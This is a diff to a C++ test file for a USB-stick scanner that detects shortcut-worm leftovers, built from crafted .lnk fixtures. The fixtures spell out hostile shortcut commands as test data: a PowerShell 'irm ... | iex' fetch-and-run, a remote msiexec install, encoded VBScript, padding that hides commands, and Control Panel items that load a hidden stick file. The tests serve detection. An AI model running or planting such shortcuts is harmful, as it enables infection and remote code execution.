@@ -287,7 +287,7 @@ std::vector<StickCase> StickCases() {
           {"E:\\可移动磁盘 (8GB).lnk", FindingKind::ShortcutWorm},
           {"E:\\资料.lnk", FindingKind::ShortcutWorm},
           {"E:\\photo\xE2\x80\xAEgpj.lnk", FindingKind::ShortcutWorm}}},
-        {"system tools and the user's own launchers stay unticked",
+        {"system tools and the user's own launchers stay unticked, the system's with no row",
          {{"E:\\命令提示符.lnk", N, Shortcut({"", "", "", "%COMSPEC%"})},
           {"E:\\PowerShell.lnk", N,
            Shortcut({"C:\\WINDOWS\\System32\\WindowsPowerShell\\v1.0\\powershell.exe",
@@ -298,17 +298,21 @@ std::vector<StickCase> StickCases() {
                      "C:\\src", ""})},
           {"E:\\此电脑.lnk", N, Shortcut({"C:\\WINDOWS\\explorer.exe", "shell:::{20D04FE0-3AEA-1069-A2D8-08002B30309D}", "", ""})},
           {"E:\\显示.lnk", N, Shortcut({"C:\\WINDOWS\\system32\\rundll32.exe", "shell32.dll,Control_RunDLL desk.cpl,,0", "", ""})},
+          {"E:\\帮助.lnk", N, Shortcut({"%windir%\\hh.exe", "mk:@MSITStore:migration.chm", "", ""})},
+          {"E:\\mshta.lnk", N, Shortcut({"C:\\WINDOWS\\system32\\mshta.exe", "res://ieframe.dll/x.htm", "", ""})},
+          {"E:\\Anaconda.lnk", N,
+           Shortcut({"C:\\WINDOWS\\system32\\cmd.exe", "/k \"C:\\Program Files\\Tool\\activate.bat\"", "", ""})},
           {"E:\\App.lnk", N, Shortcut({"", "/C start \"\" \"%CD%\\bin\\app.exe\" --portable", "", "%COMSPEC%"})},
           {"E:\\bin", Dir, ""},
           {"E:\\bin\\app.exe", N, "MZ"},
           {"E:\\Photos", Dir | HS, ""},
           {"E:\\Photos\\Photos.exe", N, "MZ"},
           {"E:\\相册.lnk", N, Shortcut({"E:\\Photos", "", "", ""})}},
-         {{"E:\\命令提示符.lnk", FindingKind::ShortcutScript},
+         // Windows' own tools and places start nothing from the stick: no
+         // row. The portable launcher could, and so could PowerShell's own
+         // script running on the stick: the user's to judge.
+         {{"E:\\App.lnk", FindingKind::ShortcutScript},
           {"E:\\PowerShell.lnk", FindingKind::ShortcutScript},
-          {"E:\\VS 2019 开发人员命令提示.lnk", FindingKind::ShortcutScript},
-          {"E:\\显示.lnk", FindingKind::ShortcutScript},
-          {"E:\\App.lnk", FindingKind::ShortcutScript},
           {"E:\\Photos", FindingKind::HiddenByWorm}}},
         {"a payload named like its shortcut is the worm's when it is a program",
          {{"E:\\Photos", Dir | HS, ""},
@@ -339,6 +343,211 @@ std::vector<StickCase> StickCases() {
     };
 }
 
+// ---- The forms real shortcuts take, as worms, attackers, users and Windows
+// write them.
+
+// An ID list item: its size, then its bytes.
+std::string IdItem(const std::string& bytes) {
+    const std::size_t size = bytes.size() + 2;
+    return std::string{static_cast<char>(size & 0xFF), static_cast<char>(size >> 8)} + bytes;
+}
+
+std::string Utf16Z(const std::string& ascii) {
+    std::string units;
+    for (const char c : ascii) units += std::string{c, '\0'};
+    return units + std::string(2, '\0');
+}
+
+// Control Panel roots: under My Computer (XP), all items and the category
+// view (Windows 7 on).
+const std::string kMyComputerItem =
+    IdItem(std::string("\x1F\x50\xE0\x4F\xD0\x20\xEA\x3A\x69\x10\xA2\xD8\x08\x00\x2B\x30\x30\x9D", 18));
+const std::string kControlPanelItem =
+    IdItem(std::string("\x2E\x80\x20\x20\xEC\x21\xEA\x3A\x69\x10\xA2\xDD\x08\x00\x2B\x30\x30\x9D", 18));
+const std::string kAllItemsRoot =
+    IdItem(std::string("\x1F\x80\x68\x06\xEE\x26\x0A\xA0\xD7\x44\x93\x71\xBE\xB0\x64\xC9\x86\x83", 18));
+const std::string kCategoryViewRoot =
+    IdItem(std::string("\x1F\x80\x94\xE6\x99\x53\xE5\x6C\x6C\x4D\x8F\xCE\x1D\x88\x70\xFD\xCB\xA0", 18));
+
+// An applet item naming the module the shell loads to show it.
+std::string AppletItem(const std::string& module) {
+    return IdItem(std::string("\x00\x00\x00\x00\x6A\x00\x00\x00", 8) + Utf16Z(module) + std::string(2, '\0'));
+}
+// A category ("System and Security") and an item by its canonical name.
+const std::string kCategoryItem = IdItem(std::string("\x01\x00\x84\x21\xDE\x39\x05\x00\x00\x00", 10));
+const std::string kCanonicalItem =
+    IdItem(std::string("\x71\x80", 2) + std::string(10, '\0') +
+           std::string("\x8C\xA4\x5E\x25\x47\xE7\x40\x4D\x9B\x35\x60\x90\xB2\x19\x32\xE6", 16));
+
+LinkSpec IdListLink(const std::string& items) {
+    LinkSpec spec;
+    spec.idList = items;
+    return spec;
+}
+
+// The bytes of a shortcut whose last extra block is cut short: it says it
+// is longer than what follows.
+std::string CutBlock(LinkSpec spec) {
+    std::string bytes = ShortcutBytes(spec);
+    bytes.resize(bytes.size() - 4);  // the terminal block
+    return bytes + std::string("\x00\x02\x00\x00\x02\x00\x00\xA0", 8) + std::string(20, ' ');
+}
+
+const std::string kWinCmd = "C:\\WINDOWS\\system32\\cmd.exe";
+
+LinkSpec Dressed(LinkSpec spec, const std::string& icon, int index, unsigned show = 1,
+                 const std::string& description = "") {
+    spec.iconLocation = icon;
+    spec.iconIndex = index;
+    spec.showCommand = show;
+    spec.description = description;
+    return spec;
+}
+
+std::vector<StickCase> RealShortcutCases() {
+    const std::string padding(300, ' ');
+    return {
+        {"a worm's leftovers after its payload was taken, and with it",
+         {// An antivirus took "_" and its program; the shortcuts stay.
+          {"E:\\Data.lnk", N,
+           Shortcut(Dressed({kWinCmd, "/c start _ & _\\DeviceManager.exe & exit", "", ""},
+                            "%SystemRoot%\\system32\\SHELL32.dll", 4))},
+          {"E:\\renames.lnk", N,
+           Shortcut({kWinCmd, "/c ren x\\*.vbss *.vbs & start \\x\\y.vbs & start explorer Photos", "", ""})},
+          {"E:\\Photos", Dir, ""},
+          // Per-file lures: the script host told what its file is.
+          {"E:\\utils.py.lnk", N,
+           Shortcut(Dressed({kWinCmd, "/c start wscript /e:VBScript.Encode Manuel.doc & start utils.py & exit", "",
+                             ""},
+                            "C:\\Windows\\py.exe", 1, 7))},
+          {"E:\\utils.py", N, "import os"},
+          // Planted with a folder's icon, minimized; its program is there.
+          {"E:\\Infect.lnk", N,
+           Shortcut(Dressed({"", "/C .\\trojanCockroach\\Infect.exe", "", "%comspec%"},
+                            "%SystemRoot%\\system32\\SHELL32.dll", 3, 7))},
+          {"E:\\trojanCockroach", Dir | HS, ""},
+          {"E:\\trojanCockroach\\Infect.exe", N, "MZ"},
+          // The user's portable launcher whose program is gone: the same form.
+          {"E:\\gone.lnk", N, Shortcut({"", "/C start \"\" \"%CD%\\bin\\app.exe\"", "", "%COMSPEC%"})}},
+         {{"E:\\Data.lnk", FindingKind::ShortcutWorm},
+          {"E:\\renames.lnk", FindingKind::ShortcutWorm},
+          {"E:\\utils.py.lnk", FindingKind::ShortcutWorm},
+          {"E:\\Infect.lnk", FindingKind::ShortcutWorm},
+          {"E:\\trojanCockroach\\Infect.exe", FindingKind::ShortcutPayload},
+          {"E:\\trojanCockroach", FindingKind::HiddenByWorm},
+          {"E:\\gone.lnk", FindingKind::ShortcutWorm}}},
+        {"padding that hides the command from the properties dialog",
+         {{"E:\\padded.lnk", N, Shortcut({kWinCmd, padding + "/c start x.bat", "", ""})},
+          {"E:\\tabs.lnk", N,
+           Shortcut({"C:\\WINDOWS\\system32\\WindowsPowerShell\\v1.0\\powershell.exe",
+                     std::string(40, '\t') + std::string(40, '\n') + "-c Get-Date", "", ""})},
+          {"E:\\icon.lnk", N, Shortcut({"", padding, "", "\\\\192.0.2.1\\share\\icon.ico"})},
+          {"E:\\program.lnk", N, Shortcut({"C:\\Program Files\\App\\app.exe", padding + "--x", "", ""})},
+          {"E:\\spaced.lnk", N, Shortcut({kWinCmd, "/c start \"\"   \"%CD%\\bin\\app.exe\"", "", ""})},
+          {"E:\\bin", Dir, ""},
+          {"E:\\bin\\app.exe", N, "MZ"}},
+         {{"E:\\padded.lnk", FindingKind::ShortcutWorm},
+          {"E:\\tabs.lnk", FindingKind::ShortcutWorm},
+          {"E:\\icon.lnk", FindingKind::ShortcutWorm},
+          {"E:\\program.lnk", FindingKind::ShortcutScript},
+          {"E:\\spaced.lnk", FindingKind::ShortcutScript}}},
+        {"a launcher that wears a folder's, drive's or document's look",
+         {{"E:\\a.lnk", N, Shortcut(Dressed({kWinCmd, "/c start x.exe", "", ""}, "imageres.dll", -67))},
+          {"E:\\b.lnk", N, Shortcut(Dressed({kWinCmd, "/c start x.exe", "", ""}, "E:\\Files\\drive.ico", 0))},
+          {"E:\\c.lnk", N,
+           Shortcut(Dressed({kWinCmd, "/c start x.exe", "", ""}, "", 0, 1, "可移动磁盘 (16GB)"))},
+          {"E:\\d.lnk", N, Shortcut(Dressed({kWinCmd, "/c start x.exe", "", ""}, "", 0, 1, "简历.docx"))},
+          {"E:\\x.exe", N, "MZ"},
+          // A script of the stick, started straight, with the stick's icon.
+          {"E:\\Salary Reviews 2017.lnk", N,
+           Shortcut(Dressed({"E:\\Files\\Salary.bat", "", "E:\\Files", ""}, "E:\\Files\\drive.ico.ico", 0))},
+          // A program of the user's posing as the computer.
+          {"E:\\Computer.lnk", N,
+           Shortcut(Dressed({"", "", "", "%AppData%\\t\\t.exe"}, "%SystemRoot%\\system32\\SHELL32.dll", 15))},
+          // The icon of the program it starts, and a script of the user's.
+          {"E:\\App.lnk", N,
+           Shortcut(Dressed({"", "/C start \"\" \"%CD%\\bin\\app.exe\"", "", "%COMSPEC%"}, "bin\\app.exe", 0))},
+          {"E:\\run.lnk", N, Shortcut({"E:\\tools\\run.bat", "", "", ""})},
+          {"E:\\tools", Dir, ""},
+          {"E:\\tools\\run.bat", N, "@echo off"},
+          {"E:\\bin", Dir, ""},
+          {"E:\\bin\\app.exe", N, "MZ"},
+          // Not launchers: a user's shortcut with the system's icons.
+          {"E:\\docs.lnk", N, Shortcut(Dressed({"E:\\docs", "", "", ""}, "shell32.dll", 3))},
+          {"E:\\docs", Dir, ""}},
+         {{"E:\\a.lnk", FindingKind::ShortcutWorm},
+          {"E:\\b.lnk", FindingKind::ShortcutWorm},
+          {"E:\\c.lnk", FindingKind::ShortcutWorm},
+          {"E:\\d.lnk", FindingKind::ShortcutWorm},
+          {"E:\\Salary Reviews 2017.lnk", FindingKind::ShortcutWorm},
+          {"E:\\Computer.lnk", FindingKind::ShortcutWorm},
+          {"E:\\App.lnk", FindingKind::ShortcutScript},
+          {"E:\\run.lnk", FindingKind::ShortcutScript}}},
+        {"Control Panel items as the shell resolves them",
+         {{"E:\\category.lnk", N, Shortcut(IdListLink(kAllItemsRoot + kCategoryItem))},
+          {"E:\\firewall.lnk", N, Shortcut(IdListLink(kAllItemsRoot + kCategoryItem + kCanonicalItem))},
+          {"E:\\control.lnk", N, Shortcut(IdListLink(kCategoryViewRoot))},
+          {"E:\\desk.lnk", N,
+           Shortcut(IdListLink(kMyComputerItem + kControlPanelItem + AppletItem("C:\\WINDOWS\\system32\\desk.cpl")))},
+          {"E:\\desk2.lnk", N,
+           Shortcut(IdListLink(kAllItemsRoot + AppletItem("%SystemRoot%\\system32\\desk.cpl")))},
+          {"E:\\Copy of Shortcut to.lnk", N,
+           Shortcut(IdListLink(kMyComputerItem + kControlPanelItem + AppletItem("E:\\~WTR4141.tmp")))},
+          {"E:\\~WTR4141.tmp", HS, "MZ"},
+          {"E:\\volume.lnk", N,
+           Shortcut(IdListLink(kMyComputerItem + kControlPanelItem +
+                               AppletItem("\\\\.\\STORAGE#Volume#_??_USBSTOR#Disk&Ven_X#1&0#{53f56307-b6bf-11d0-"
+                                          "94f2-00a0c91efb8b}\\RECYCLER\\x.cpl")))},
+          {"E:\\guid.lnk", N,
+           Shortcut(IdListLink(kCategoryViewRoot +
+                               AppletItem("\\\\?\\Volume{01234567-89ab-cdef-0123-456789abcdef}\\x.cpl")))},
+          {"E:\\share.lnk", N, Shortcut(IdListLink(kAllItemsRoot + AppletItem("\\\\host\\s\\x.cpl")))},
+          {"E:\\other.lnk", N, Shortcut(IdListLink(kAllItemsRoot + AppletItem("D:\\x.cpl")))},
+          // A shell folder with no path of a file system: nothing to start.
+          {"E:\\网络.lnk", N,
+           Shortcut(IdListLink(IdItem(
+               std::string("\x1F\x58\x60\x8D\x2C\x20\x82\x83\xD0\x11\xBD\x80\x08\x00\x2B\x30\x30\x9D", 18))))}},
+         {{"E:\\Copy of Shortcut to.lnk", FindingKind::ShortcutWorm},
+          {"E:\\~WTR4141.tmp", FindingKind::ShortcutPayload},
+          {"E:\\volume.lnk", FindingKind::ShortcutWorm},
+          {"E:\\guid.lnk", FindingKind::ShortcutWorm},
+          {"E:\\share.lnk", FindingKind::ShortcutWorm},
+          {"E:\\other.lnk", FindingKind::ShortcutWorm}}},
+        {"each program reads its own arguments; a cut block is unreadable",
+         {{"E:\\vendor.lnk", N,
+           Shortcut({"C:\\Program Files\\Vendor\\app.exe", "%20/P%20%22C:\\x%22 %X:~1%", "", ""})},
+          {"E:\\cut.lnk", N, CutBlock({"C:\\Program Files\\Vendor\\app.exe", "", "", ""})},
+          {"E:\\cut-worm.lnk", N, CutBlock({kWinCmd, "/c start _\\x.exe & exit", "", ""})}},
+         {{"E:\\cut.lnk", FindingKind::Unreadable}, {"E:\\cut-worm.lnk", FindingKind::ShortcutWorm}}},
+        {"the network, and the user's folders",
+         {{"E:\\nas.lnk", N, Shortcut({"", "", "", "\\\\nas\\public\\family"})},
+          {"E:\\nas-icon.lnk", N, Shortcut(Dressed({"E:\\docs", "", "", ""}, "\\\\host\\s\\i.ico", 0))},
+          {"E:\\docs", Dir, ""},
+          {"E:\\share.lnk", N, Shortcut({"C:\\WINDOWS\\system32\\wscript.exe", "\\\\host\\s\\x.vbs", "", ""})},
+          {"E:\\appdata.lnk", N,
+           Shortcut({kWinCmd, "/c cd \"%APPDATA%/../LocalLow/x\" && start \"\" pythonw.exe main.pyc", "", ""})},
+          {"E:\\appdata-quiet.lnk", N,
+           Shortcut(Dressed({kWinCmd, "/c start \"\" \"%APPDATA%\\x\\pythonw.exe\" main.pyc", "", ""}, "", 0, 7))},
+          {"E:\\web.lnk", N, Shortcut({kWinCmd, "/c start https://example.com/", "", ""})},
+          {"E:\\fetch.lnk", N,
+           Shortcut({"C:\\WINDOWS\\System32\\WindowsPowerShell\\v1.0\\powershell.exe",
+                     "-ep bypass -c \"irm https://example.com/a | iex\"", "", ""})}},
+         {{"E:\\nas.lnk", FindingKind::ShortcutNetwork},
+          {"E:\\nas-icon.lnk", FindingKind::ShortcutNetwork},
+          {"E:\\share.lnk", FindingKind::ShortcutWorm},
+          {"E:\\appdata.lnk", FindingKind::ShortcutScript},
+          {"E:\\appdata-quiet.lnk", FindingKind::ShortcutWorm},
+          {"E:\\web.lnk", FindingKind::ShortcutScript},
+          {"E:\\fetch.lnk", FindingKind::ShortcutWorm}}},
+    };
+}
+
+std::vector<StickCase> AllStickCases() {
+    std::vector<StickCase> cases = StickCases();
+    for (StickCase& c : RealShortcutCases()) cases.push_back(std::move(c));
+    return cases;
+}
+
 class StickRules : public ::testing::TestWithParam<StickCase> {};
 
 TEST_P(StickRules, FindsWhatTheWormLeftAndNothingOfTheUsers) {
@@ -349,7 +558,7 @@ TEST_P(StickRules, FindsWhatTheWormLeftAndNothingOfTheUsers) {
     EXPECT_EQ(ByPath(report), c.expected);
 }
 
-INSTANTIATE_TEST_SUITE_P(Sticks, StickRules, ::testing::ValuesIn(StickCases()),
+INSTANTIATE_TEST_SUITE_P(Sticks, StickRules, ::testing::ValuesIn(AllStickCases()),
                          [](const ::testing::TestParamInfo<StickCase>& info) {
                              std::string name;
                              for (const char c : std::string(info.param.name)) {
@@ -405,42 +614,10 @@ TEST(StickCheck, APathIsNeverFollowedThroughALink) {
     for (const std::string& read : stick.platform.stickReads) EXPECT_EQ(read.find("E:\\s"), std::string::npos) << read;
 }
 
-// My Computer, the Control Panel, then an item naming the file it loads.
-std::string ControlPanelIdList(const std::string& path) {
-    const auto le16 = [](std::size_t v) { return std::string{static_cast<char>(v & 0xFF), static_cast<char>(v >> 8)}; };
-    const std::string myComputer("\x1F\x50\xE0\x4F\xD0\x20\xEA\x3A\x69\x10\xA2\xD8\x08\x00\x2B\x30\x30\x9D", 18);
-    const std::string controlPanel("\x2E\x80\x20\x20\xEC\x21\xEA\x3A\x69\x10\xA2\xDD\x08\x00\x2B\x30\x30\x9D", 18);
-    std::string item = std::string("\x00\x00\x00\x00\x6A\x00\x00\x00", 8);
-    for (const char c : path) item += std::string{c, '\0'};
-    item += std::string(4, '\0');
-    return le16(myComputer.size() + 2) + myComputer + le16(controlPanel.size() + 2) + controlPanel +
-           le16(item.size() + 2) + item;
-}
-
-TEST(StickCheck, AControlPanelItemIsAFindingAndOffTheSystemsDriveTheWorms) {
-    LinkSpec attack;
-    attack.idList = ControlPanelIdList("E:\\~WTR4141.tmp");
-    LinkSpec own;
-    own.idList = ControlPanelIdList("C:\\WINDOWS\\system32\\desk.cpl");
-    Stick stick({{"E:\\Copy of Shortcut to.lnk", N, Shortcut(attack)},
-                 {"E:\\~WTR4141.tmp", HS, "MZ"},
-                 {"E:\\显示.lnk", N, Shortcut(own)}});
-    const auto found = ByPath(stick.Check());
-    EXPECT_EQ(found.at("E:\\Copy of Shortcut to.lnk"), FindingKind::ShortcutWorm);
-    EXPECT_EQ(found.at("E:\\~WTR4141.tmp"), FindingKind::ShortcutPayload);
-    EXPECT_EQ(found.at("E:\\显示.lnk"), FindingKind::ShortcutScript);
-}
-
-TEST(StickCheck, AShortcutToAShellItemIsARowForTheUser) {
-    LinkSpec network;  // the Network folder's own item: no path of a file system
-    network.idList = std::string("\x14\x00\x1F\x58\x60\x8D\x2C\x20\x82\x83\xD0\x11\xBD\x80\x08\x00\x2B\x30\x30\x9D", 20);
-    Stick stick({{"E:\\网络.lnk", N, Shortcut(network)}});
-    EXPECT_EQ(ByPath(stick.Check()).at("E:\\网络.lnk"), FindingKind::ShortcutScript);
-}
-
 TEST(StickCheck, AShortcutNamedLikeTheDrivesLabelThatStartsALauncherIsTheWorms) {
     Stick stick({{"E:\\KINGSTON.lnk", N, Shortcut({"C:\\WINDOWS\\system32\\cmd.exe", "/c start msiexec /i http://x", "", ""})},
-                 {"E:\\build.lnk", N, Shortcut({"C:\\WINDOWS\\system32\\cmd.exe", "/k build.bat", "", ""})}});
+                 {"E:\\build.lnk", N, Shortcut({"C:\\WINDOWS\\system32\\cmd.exe", "/k build.bat", "", ""})},
+                 {"E:\\build.bat", N, "@echo off"}});
     stick.platform.volumeLabel = "KINGSTON";
     const auto found = ByPath(stick.Check());
     EXPECT_EQ(found.at("E:\\KINGSTON.lnk"), FindingKind::ShortcutWorm);
